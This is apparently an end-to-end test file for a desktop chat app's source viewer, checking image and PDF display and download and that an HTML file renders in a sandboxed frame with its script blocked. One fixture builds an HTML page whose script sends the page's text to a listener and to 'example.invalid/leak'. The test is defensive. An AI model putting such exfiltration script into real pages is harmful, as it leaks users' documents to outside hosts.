// A chat's sources inside the real shell, driven through WebKitWebDriver: an image and a PDF open in
// the chat's panel from bytes fetched with the bearer token (the image at a blob: address, the PDF's
// first page inked into its canvas), no element on the page points at the API, and "Download" hands
// each file's bytes to the program's save dialog, which writes them where its scripted answer says.
// An HTML file whose script would send its text to another address by navigating its frame shows
// in its preview with the script not run, and nothing reaches that address or the default browser.
import { mkdtemp, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { gradientPng, onePagePdf } from '../support/documentFixtures';
import { startListener, type Listener } from '../support/listener';
import { API_URL, forgetStoredToken, startDesktopWorld, storeNewOwnerSession, waitFor, type DesktopWorld } from './support/desktopWorld';
import { SHELL_UNDER_TEST } from './support/shellUnderTest';
import { addressesStartingWith, darkPixels, goInClient, startDrivenShell, type DrivenShell } from './support/webDriver';

const ELEMENT = 'element-6066-11e4-a52e-4f735466cecf';
const IMAGE = { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a01', name: 'receipt scan.png', contentType: 'image/png', content: gradientPng(480, 320), viewerKind: 'image' };
const PDF = { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a02', name: 'bank statement.pdf', contentType: 'application/pdf', content: onePagePdf('Statement of account'), viewerKind: 'pdf' };

/** An HTML file whose script writes that it ran, then sends the file's text away by navigating its frame. */
function reportPage(listenerOrigin: string) {
  const send = (address: string) => `location.href = "${address}?text=" + encodeURIComponent(document.body.textContent);`;
  const content =
    '<!doctype html><html lang="en"><body><h1>March report</h1><p id="outcome">not run</p><p>412 of 418 lines match.</p>' +
    `<script>document.getElementById("outcome").textContent = "ran"; ${send(`${listenerOrigin}/`)} setTimeout(() => { ${send('https://example.invalid/leak')} }, 100);</script>` +
    '</body></html>';
  return { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a03', name: 'march report.html', contentType: 'text/html', content, viewerKind: 'html' };
}

const FIRST_PAGE_CANVAS = '[data-testid="session-source-viewer"] [data-pdf-page="1"][data-drawn] canvas';

describe.skipIf(SHELL_UNDER_TEST === '')('the source viewer in the shell', () => {
  let world: DesktopWorld;
  let shell: DrivenShell | null = null;
  let folder = '';
  let token = '';
  let chatId = '';
  /** A listener on another address, which the HTML file's script sends its text to. */
  let listener: Listener;
  let report: ReturnType<typeof reportPage>;

  beforeAll(async () => {
    listener = await startListener();
    report = reportPage(listener.origin);
    world = await startDesktopWorld();
    folder = await mkdtemp(join(tmpdir(), 'quarlent-source-viewer-'));
    const owner = await storeNewOwnerSession(world.api);
    token = owner.token;
    chatId = world.api.chats.add({
      organizationId: owner.organizationId,
      title: 'March close',
      messages: [
        { role: 'user', content: 'Check the receipt against the bank statement.' },
        { role: 'assistant', content: 'The receipt and the statement are among the sources.' },
      ],
    }).id;
    world.api.messageQueues.sources.set(chatId, [IMAGE, PDF, report]);
  });
  afterAll(async () => {
    await shell?.close();
    await world.close();
    await forgetStoredToken();
    await rm(folder, { recursive: true, force: true });
    await listener.close();
  });

  const contentReads = (sourceId: string) => world.api.requests.filter((request) => request.path === `/chats/${chatId}/sources/${sourceId}/content`);

  it('shows an image and a PDF from bytes fetched with the bearer token and saves each one as served', async () => {
    const savedImage = join(folder, 'receipt for audit.png');
    const savedPdf = join(folder, 'statement for audit.pdf');
    shell = await startDrivenShell({ ...world.shellEnvironment, QUARLENT_TEST_DIALOG_ANSWERS: JSON.stringify([savedImage, savedPdf]) });
    const driven = shell;
    await driven.waitForElement('[data-testid="sidebar"]', 'css selector', 60_000);
    await goInClient(driven, `/chats/${chatId}`);
    // The band's panel, which listens for sources to open, arrives on demand with its session info.
    await driven.waitForElement('[data-testid="session-information-button"]', 'css selector', 60_000);

    const open = async (source: typeof IMAGE) => {
      const listed = { id: source.id, name: source.name, bytes: source.content.length, viewerKind: source.viewerKind };
      await driven.execute<null>('dispatchEvent(new CustomEvent("qnt:session-source-opened", { detail: arguments[0] })); return null;', { chatId, source: listed });
      await driven.waitForElement(`[data-testid="session-source-viewer"][data-source-id="${source.id}"]`, 'css selector', 60_000);
    };
    const download = async () => {
      const button = await driven.waitForElement('[data-testid="session-source-viewer"] [data-testid="session-source-download"]', 'css selector', 60_000);
      await driven.click(button);
    };
    const savedBytes = (path: string, expected: Uint8Array) =>
      waitFor(() => readFile(path).then((bytes) => (bytes.length === expected.length ? bytes : null), () => null), `the file saved at ${path}`, 60_000);

    await open(IMAGE);
    const image = await driven.waitForElement(`img[alt="${IMAGE.name}"]`, 'css selector', 60_000);
    const drawnImage = await waitFor(
      () =>
        driven
          .execute<{ width: number; src: string }>('return { width: arguments[0].complete ? arguments[0].naturalWidth : 0, src: arguments[0].getAttribute("src") };', { [ELEMENT]: image })
          .then((found) => (found.width > 0 ? found : null)),
      'the image to draw',
      60_000,
    );
    expect(drawnImage).toEqual({ width: 480, src: expect.stringMatching(/^blob:/) as unknown });
    await download();
    expect(new Uint8Array(await savedBytes(savedImage, IMAGE.content))).toEqual(IMAGE.content);

    await open(PDF);
    const ink = await waitFor(() => darkPixels(driven, FIRST_PAGE_CANVAS).then((dark) => (dark > 100 ? dark : null)), 'the first page to be inked', 60_000);
    expect(ink).toBeGreaterThan(100);
    expect(await driven.execute<number>('return document.querySelectorAll("iframe, embed, object").length;')).toBe(0);
    await download();
    expect(new Uint8Array(await savedBytes(savedPdf, PDF.content))).toEqual(PDF.content);

    // What the page shows and saves came through the page's requests, never from an element at the API.
    expect(await addressesStartingWith(driven, API_URL)).toEqual([]);
    for (const source of [IMAGE, PDF]) {
      const reads = contentReads(source.id);
      expect(reads.length).toBeGreaterThan(0);
      for (const read of reads) expect(read).toMatchObject({ method: 'GET', authorization: `Bearer ${token}`, cookie: null });
    }
  });
  it('shows an HTML file with its script not run, and sends nothing to another address or the default browser', async () => {
    await shell?.close();
    shell = await startDrivenShell(world.shellEnvironment);
    const driven = shell;
    await driven.waitForElement('[data-testid="sidebar"]', 'css selector', 60_000);
    await goInClient(driven, `/chats/${chatId}`);
    await driven.waitForElement('[data-testid="session-information-button"]', 'css selector', 60_000);
    const listed = { id: report.id, name: report.name, bytes: report.content.length, viewerKind: report.viewerKind };
    await driven.execute<null>('dispatchEvent(new CustomEvent("qnt:session-source-opened", { detail: arguments[0] })); return null;', { chatId, source: listed });
    const frame = await driven.waitForElement('[data-testid="source-html-preview"]', 'css selector', 60_000);
    expect(await driven.execute<string | null>('return arguments[0].getAttribute("sandbox")', { [ELEMENT]: frame })).toBe('');

    await driven.switchToFrame(frame);
    // The whole page is in, its script at its end included: a script that ran would have written so
    // before it sent anything.
    const read = () => driven.execute<{ heading: string; outcome: string } | null>(
      'const heading = document.querySelector("h1"); return heading ? { heading: heading.textContent, outcome: document.getElementById("outcome").textContent } : null;',
    );
    expect(await waitFor(read, 'the page in its frame', 60_000)).toEqual({ heading: 'March report', outcome: 'not run' });
    await driven.switchToFrame(null);

    expect(listener.heard).toEqual([]);
    expect(driven.openedInBrowser()).toEqual([]);
    expect(world.requestedHosts.filter((host) => !host.startsWith('app.quarlent.example'))).toEqual([]);
  });
});
